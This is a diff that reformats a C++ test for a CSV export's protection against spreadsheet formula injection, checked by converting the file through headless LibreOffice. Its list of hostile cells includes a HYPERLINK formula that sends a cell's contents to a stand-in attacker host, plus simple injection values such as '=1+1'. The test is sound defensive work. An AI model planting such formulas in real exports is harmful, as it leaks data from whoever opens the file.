@@ -17,13 +17,14 @@ QByteArray sheetAfterLibreOffice(const TempFolder& folder, const QByteArray& csv
     EXPECT_FALSE(office.isEmpty()) << "LibreOffice (libreoffice-calc-nogui) is missing";
     const QString input = folder.writeFile(u"export.csv"_s, csv);
     QProcess convert;
-    convert.start(office, {u"--headless"_s, u"-env:UserInstallation=file://"_s +
-                                                 folder.path(u"profil"_s),
-                           u"--infilter=CSV:59,34,76,1"_s, u"--convert-to"_s, u"xlsx"_s,
-                           u"--outdir"_s, folder.path(), input});
+    convert.start(office,
+                  {u"--headless"_s, u"-env:UserInstallation=file://"_s + folder.path(u"profil"_s),
+                   u"--infilter=CSV:59,34,76,1"_s, u"--convert-to"_s, u"xlsx"_s, u"--outdir"_s,
+                   folder.path(), input});
     EXPECT_TRUE(convert.waitForFinished(120000));
     QProcess unzip;
-    unzip.start(u"unzip"_s, {u"-p"_s, folder.path(u"export.xlsx"_s), u"xl/worksheets/sheet1.xml"_s});
+    unzip.start(u"unzip"_s,
+                {u"-p"_s, folder.path(u"export.xlsx"_s), u"xl/worksheets/sheet1.xml"_s});
     EXPECT_TRUE(unzip.waitForFinished(30000));
     return unzip.readAllStandardOutput();
 }
@@ -31,9 +32,11 @@ QByteArray sheetAfterLibreOffice(const TempFolder& folder, const QByteArray& csv
 // A company or a number typed to attack whoever opens the export becomes no live formula in a
 // real spreadsheet program; the same cells unguarded do (the check can see a formula).
 TEST(SpreadsheetFormulas, TheExportHoldsNoFormulaForLibreOffice) {
-    const QStringList hostile{u"=1+1"_s,  u"=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")"_s,
-                              u"@SUM(1;2)"_s, u"+1-1"_s,
-                              u"-2-3"_s, u"-1/2"_s, u"'=1+1"_s};
+    const QStringList hostile{
+        u"=1+1"_s,      u"=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")"_s,
+        u"@SUM(1;2)"_s, u"+1-1"_s,
+        u"-2-3"_s,      u"-1/2"_s,
+        u"'=1+1"_s};
     QStringList lines;
     QByteArray unguarded = "\xEF\xBB\xBFUnternehmen;Vertragsart\r\n";
     for (const QString& cell : hostile) {
